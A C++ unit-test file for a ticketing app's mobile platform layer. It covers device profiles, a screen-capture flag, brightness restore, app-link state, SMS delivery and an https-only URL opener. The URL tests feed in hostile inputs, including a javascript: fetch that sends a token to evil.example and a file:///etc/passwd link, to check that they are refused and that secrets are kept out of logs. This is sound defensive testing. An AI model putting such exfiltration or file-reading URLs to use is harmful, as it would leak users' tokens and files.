/*
 * Runs the platform layer against a described device instead of a real phone. A DeviceProfile
 * holds the device's settings, FakePlatform or DesktopPlatform stands for the system, and a fake
 * or desktop plugin answers the native calls. BindingAndroidIos, ScreenBrightness and
 * AndroidDomainState are reached through static functions that are handed no platform or plugin,
 * so a test has to create those objects before its first call and keep them alive until its last
 * check. The effects are then read back from counters, settings, signals and recorded addresses.
 */
#include <gtest/gtest.h>

#include "platform/AndroidDomainState.h"
#include "platform/BindingAndroidIos.h"
#include "platform/DesktopNativePlugin.h"
#include "platform/DeviceProfile.h"
#include "platform/PhoneInfo.h"
#include "support/FakePlatform.h"
#include "support/ManualClock.h"

TEST(DeviceProfile, FieldsLeftOutKeepTheirDefaults) {
  DeviceProfile p;
  QString error;
  ASSERT_TRUE(DeviceProfile::FromJson(R"({"platform":"ios","sdkLevel":0,"phoneNumbers":["+818012345678"],
      "permissions":{"READ_CONTACTS":false},"contacts":[{"displayName":"A","phoneNum":"09011112222"}],
      "linkHosts":{"app.tessera-ticket.jp":1}})",
                                      &p, &error))
      << qPrintable(error);
  EXPECT_TRUE(p.isIos());
  EXPECT_EQ(p.phoneNumbers, QStringList({"+818012345678"}));
  // The fallback is true so that a lost entry fails here; with false, a key that was never read
  // would pass for a refused permission.
  EXPECT_FALSE(p.permissions.value("READ_CONTACTS", true));
  EXPECT_EQ(p.contacts.size(), 1);
  EXPECT_EQ(p.simState, 5);  // default kept
  EXPECT_TRUE(p.linkHandlingAllowed);
}

TEST(DeviceProfile, MalformedProfilesAreRefusedWithAReason) {
  // Each text breaks one rule: no JSON, no object at the top, an unknown platform, or a value of
  // the wrong type. 34.5 stands beside "34" because a fraction must be refused too, not rounded to
  // a level.
  const char* cases[] = {
      "not json",
      "[1,2]",
      R"({"platform":"windows"})",
      R"({"sdkLevel":"34"})",
      R"({"sdkLevel":34.5})",
      R"({"phoneNumbers":"0901234"})",
      R"({"phoneNumbers":[1]})",
      R"({"permissions":{"SEND_SMS":"yes"}})",
      R"({"contacts":[1]})",
      R"({"captured":1})",
  };
  for (const char* json : cases) {
    DeviceProfile p;
    QString error;
    EXPECT_FALSE(DeviceProfile::FromJson(json, &p, &error)) << json;
    EXPECT_FALSE(error.isEmpty()) << json;
    // p is still as constructed before the call, so it is compared with a fresh profile. The cases
    // "34" and 34.5 would show here if a bad level were stored before it was refused.
    EXPECT_EQ(p.sdkLevel, DeviceProfile{}.sdkLevel) << "profile untouched on failure: " << json;
  }
}

TEST(CaptureFlag, SettingTwiceCallsThePluginOnceAndClearingUnsetCallsNothing) {
  FakePlatform platform;
  FakeNativePlugin plugin;
  // Nothing is set yet, so the plugin must not hear of this call. The count of 1 further down then
  // belongs to the real clearing alone.
  BindingAndroidIos::UnsetAntiScreenCapture();
  EXPECT_EQ(plugin.unsetFlagCalls, 0);
  BindingAndroidIos::SetAntiScreenCapture();
  BindingAndroidIos::SetAntiScreenCapture();
  EXPECT_EQ(plugin.setFlagCalls, 1);
  EXPECT_TRUE(BindingAndroidIos::IsAntiScreenCapture());
  BindingAndroidIos::UnsetAntiScreenCapture();
  EXPECT_EQ(plugin.unsetFlagCalls, 1);
  EXPECT_FALSE(plugin.flag);
}

TEST(RecordingDetection, NeverStartedBelowSdk35) {
  // 34 and 35 sit on either side of the limit. The platform and the plugin are made anew in each
  // round, so the counters start from zero.
  for (int sdk : {30, 34, 35, 36}) {
    DeviceProfile profile;
    profile.sdkLevel = sdk;
    FakePlatform platform(profile);
    FakeNativePlugin plugin;
    BindingAndroidIos::StartRecordingDetection();
    EXPECT_EQ(plugin.detectionStarts, sdk >= 35 ? 1 : 0) << sdk;
    // The activity is handed over once for a start and not at all when there is none, so the two
    // counters must agree at 0 or at 1.
    EXPECT_EQ(plugin.setActivityCalls, plugin.detectionStarts) << sdk;
  }
}

TEST(Brightness, RaisingLeavesAutomaticModeAndRestoringPutsItBack) {
  DeviceProfile profile;
  profile.screenBrightness = 51;
  profile.screenBrightnessMode = 1;
  FakePlatform platform(profile);
  ScreenBrightness::SetFull();
  EXPECT_EQ(platform.systemSettingInt("screen_brightness_mode"), 0);
  EXPECT_EQ(platform.systemSettingInt("screen_brightness"), 255);
  EXPECT_FLOAT_EQ(platform.windowBrightness(), 1.0f);
  // While the screen stands at 255 this still answers with the holder's own level, 51 / 255 = 0.2,
  // not with the raised one.
  EXPECT_FLOAT_EQ(ScreenBrightness::CurrentBrightness(), 51.0f / 255.0f);
  ScreenBrightness::Restore();
  EXPECT_EQ(platform.systemSettingInt("screen_brightness_mode"), 1);
  EXPECT_EQ(platform.systemSettingInt("screen_brightness"), 51);
}

// Entering the entry screen twice (a return from the background while it
// shows, a slide that comes back) must not take the full brightness for the
// holder's own, and a second restore must not undo a change the holder made.
TEST(Brightness, TwoRaisesOrTwoRestoresInARowLoseNothing) {
  DeviceProfile profile;
  profile.screenBrightness = 51;
  profile.screenBrightnessMode = 1;
  FakePlatform platform(profile);
  ScreenBrightness::SetFull();
  ScreenBrightness::SetFull();
  EXPECT_EQ(platform.systemSettingInt("screen_brightness"), 255);
  EXPECT_EQ(platform.systemSettingInt("screen_brightness_mode"), 0);
  ScreenBrightness::Restore();
  EXPECT_EQ(platform.systemSettingInt("screen_brightness"), 51);
  EXPECT_EQ(platform.systemSettingInt("screen_brightness_mode"), 1);
  // The holder turns the screen down afterwards; a second restore leaves it.
  platform.putSystemSettingInt("screen_brightness", 20);
  // The first restore used up the saved values. If they were still held, this call would put 51
  // back over the 20 just chosen.
  ScreenBrightness::Restore();
  EXPECT_EQ(platform.systemSettingInt("screen_brightness"), 20);
  EXPECT_EQ(platform.systemSettingInt("screen_brightness_mode"), 1);
  // The next raise saves the holder's value of then.
  ScreenBrightness::SetFull();
  ScreenBrightness::Restore();
  EXPECT_EQ(platform.systemSettingInt("screen_brightness"), 20);
}

TEST(Brightness, NothingChangesWithoutThePermissionOrBeforeARaise) {
  DeviceProfile profile;
  profile.screenBrightness = 80;
  profile.canWriteSettings = false;
  FakePlatform platform(profile);
  ScreenBrightness::SetFull();
  EXPECT_EQ(platform.systemSettingInt("screen_brightness"), 80);
  // -1 is Android's value for a window without a brightness override, so a raise without the
  // permission must leave the window alone as well as the setting.
  EXPECT_FLOAT_EQ(platform.windowBrightness(), -1.0f);

  FakePlatform allowed;
  ScreenBrightness::Restore();  // nothing was saved
  EXPECT_EQ(allowed.systemSettingInt("screen_brightness"), DeviceProfile{}.screenBrightness);
  EXPECT_FLOAT_EQ(allowed.windowBrightness(), -1.0f);
}

TEST(AppLinkState, ReadsHostsAsEnabledWhenSelectedOrVerified) {
  struct Case {
    int sdk;
    bool service;
    bool hasHosts;
  };
  // The first two cases each lack one thing: sdk 30 has the service but is too old, sdk 31 has no
  // service. Both must give no host list at all, which is different from an empty one.
  for (const Case c : {Case{30, true, false}, Case{31, false, false}, Case{33, true, true}}) {
    DeviceProfile profile;
    profile.sdkLevel = c.sdk;
    profile.hasDomainVerificationService = c.service;
    profile.linkHandlingAllowed = true;
    // The numbers are Android's domain states: 0 none, 1 selected, 2 verified. Only the first must
    // read as disabled.
    profile.linkHosts = {{"a.example", 0}, {"b.example", 1}, {"c.example", 2}};
    FakePlatform platform(profile);
    const auto state = AndroidDomainState::GetAllState();
    EXPECT_EQ(state.hosts.has_value(), c.hasHosts) << c.sdk;
    // The profile allows link handling in all three rounds, so false here means that the state was
    // not read, not that the holder switched it off.
    EXPECT_EQ(state.linkHandlingAllowed, c.hasHosts) << c.sdk;
    if (state.hosts) {
      EXPECT_FALSE(state.hosts->value("a.example"));
      EXPECT_TRUE(state.hosts->value("b.example"));
      EXPECT_TRUE(state.hosts->value("c.example"));
    }
  }
}

TEST(OpenUrl, OnlyHttpsLinksReachTheSystem) {
  FakePlatform platform;
  BindingAndroidIos::OpenURL("https://tessera-ticket.jp/faq/");
  BindingAndroidIos::OpenURL("http://tessera-ticket.jp/faq/");
  BindingAndroidIos::OpenURL("javascript:alert(1)");
  BindingAndroidIos::OpenURL("file:///etc/passwd");
  BindingAndroidIos::OpenURL("");
  BindingAndroidIos::OpenURL("content://com.android.contacts/contacts");
  BindingAndroidIos::OpenURL("intent://scan/#Intent;scheme=zxing;end");
  BindingAndroidIos::OpenURL("HTTPS://tessera-ticket.jp/news/");  // the scheme is not case-sensitive
  // The application's own link, by its host or by its path.
  BindingAndroidIos::OpenURL("https://app.tessera-ticket.jp/guide/");
  BindingAndroidIos::OpenURL("https://other.example/ulink/app.html?ex_app=1");
  EXPECT_EQ(platform.openedUrls, QStringList({"https://tessera-ticket.jp/faq/", "https://tessera-ticket.jp/news/"}));
  // Only the debug modal's app-link test may open it.
  BindingAndroidIos::OpenURL("https://app.tessera-ticket.jp/ulink/app.html?ex_app=1",
                             BindingAndroidIos::OwnLink::Allow);
  EXPECT_EQ(platform.openedUrls.size(), 3);
}

TEST(DesktopPlugin, DeliversTheProfilesSmsAndReportsRecordingChanges) {
  ManualClockScope clock;
  DeviceProfile profile;
  profile.smsMessage = QStringLiteral("<#> Tessera code 1234\nabcdefghijk");
  FakePlatform platform(profile);
  DesktopNativePlugin plugin;
  // The handlers share one list, so comparing it checks the order of the signals as well as their
  // texts.
  QStringList seen;
  QObject::connect(&plugin, &NativePlugin::SmsAuthRecieveRetrieverStatus,
                   [&](const QString& s) { seen << s; });
  QObject::connect(&plugin, &NativePlugin::SmsAuthRecieveRetrieverResult,
                   [&](const QString& s) { seen << s; });
  QObject::connect(&plugin, &NativePlugin::ScreenCaptureStatusChanged,
                   [&](const QString& s) { seen << "cap:" + s; });
  plugin.launchSmsBroadcastActivityLaunch();
  EXPECT_EQ(seen, QStringList({"start"}));
  // "start" came during the launch call itself; the message waits for a timer, which runs only
  // when the test moves the manual clock.
  clock->advance(2000);
  EXPECT_EQ(seen, QStringList({"start", "recieve", profile.smsMessage}));

  seen.clear();
  plugin.setCaptured(true);  // detection not started: no report
  // Starting the detection does not report a recording that is already running: the stop caused by
  // the next line is the one entry expected.
  plugin.startRecordingDetection();
  plugin.setCaptured(false);
  EXPECT_EQ(seen, QStringList({"cap:stop"}));
  ASSERT_TRUE(plugin.GetPhoneNumberListJsonString());
  // A profile without phone numbers gives the text of an empty JSON array, not a missing value;
  // the line above must hold before the result may be dereferenced.
  EXPECT_EQ(*plugin.GetPhoneNumberListJsonString(), "[]");
}

// A flow's device step changes the profile, then the recording state: the
// report must still come.
TEST(DesktopPlugin, RecordingIsReportedAfterTheProfileAlreadySaysSo) {
  FakePlatform platform;
  DesktopNativePlugin plugin;
  QStringList seen;
  QObject::connect(&plugin, &NativePlugin::ScreenCaptureStatusChanged, [&](const QString& s) { seen << s; });
  plugin.startRecordingDetection();
  DeviceProfile recording;
  recording.captured = true;
  // From here on the profile already says captured. If setCaptured compared its argument with the
  // profile, it would find no change and the "start" would be lost; the repeated true below must
  // still add nothing.
  platform.setProfile(recording);
  plugin.setCaptured(true);
  plugin.setCaptured(true);
  plugin.setCaptured(false);
  EXPECT_EQ(seen, QStringList({"start", "stop"}));
}

TEST(DesktopPlugin, StoppingTheListenerCancelsThePendingSms) {
  ManualClockScope clock;
  DeviceProfile profile;
  profile.smsMessage = QStringLiteral("code");
  FakePlatform platform(profile);
  DesktopNativePlugin plugin;
  int results = 0;
  QObject::connect(&plugin, &NativePlugin::SmsAuthRecieveRetrieverResult, [&] { ++results; });
  plugin.launchSmsBroadcastActivityLaunch();
  plugin.callUnregisterReceiver();
  // 5000 is well past the 2000 after which the delivery test has its message, so a timer left
  // running would have fired by now.
  clock->advance(5000);
  EXPECT_EQ(results, 0);
}

TEST(DeviceProfile, TheDocumentedExampleLoads) {
  DeviceProfile p;
  QString error;
  ASSERT_TRUE(DeviceProfile::Load(TESSERA_SOURCE_DIR "/docs/device-profile.example.json", &p, &error))
      << qPrintable(error);
  // These values mirror the example file in docs, so a change to its level, contacts or link
  // setting has to be made here too.
  EXPECT_EQ(p.sdkLevel, 35);
  EXPECT_EQ(p.contacts.size(), 2);
  EXPECT_FALSE(p.linkHandlingAllowed);
}

namespace {
QStringList* g_logged = nullptr;
QtMessageHandler g_previous = nullptr;
// Qt takes a plain function as message handler, which cannot capture a test's locals; hence the
// two globals. Info lines are kept and go no further, while all other types pass on to the handler
// that was there before.
void keepLine(QtMsgType type, const QMessageLogContext& context, const QString& text) {
  if (g_logged && type == QtInfoMsg) {
    g_logged->append(text);
    return;
  }
  if (g_previous) g_previous(type, context, text);
}
}  // namespace

TEST(OpenUrl, RefusalLogsTheSchemeAloneAndTheSimulatorOnlyTheHost) {
  QStringList lines;
  // The pointer is set before the handler goes in and cleared after it comes out, so keepLine
  // cannot append to a list that is gone.
  g_logged = &lines;
  g_previous = qInstallMessageHandler(keepLine);
  {
    FakePlatform platform;
    BindingAndroidIos::OpenURL("javascript:fetch('https://evil.example/?t=SECRET1')");
    BindingAndroidIos::OpenURL("https://app.tessera-ticket.jp/ulink/app.html?token=SECRET2");
  }
  DesktopPlatform desktop;
  desktop.openUrl(QUrl("https://resale.example.jp/loginweb/09012345678/SECRET3"));
  qInstallMessageHandler(g_previous);
  g_logged = nullptr;
  // The platform still records the full address it was given; it is the log line that must be cut
  // down to the host.
  EXPECT_EQ(desktop.openedUrls(), QStringList{"https://resale.example.jp/loginweb/09012345678/SECRET3"});
  const QString all = lines.join('\n');
  // The two positive checks come first in meaning too: with an empty log, the search for forbidden
  // texts below would pass without proving anything. "SECRET" covers all three numbered marks.
  EXPECT_TRUE(all.contains("javascript")) << all.toStdString();
  EXPECT_TRUE(all.contains("resale.example.jp")) << all.toStdString();
  for (const char* secret : {"SECRET", "evil.example", "09012345678", "ulink"})
    EXPECT_FALSE(all.contains(QLatin1String(secret))) << secret << " in " << all.toStdString();
}
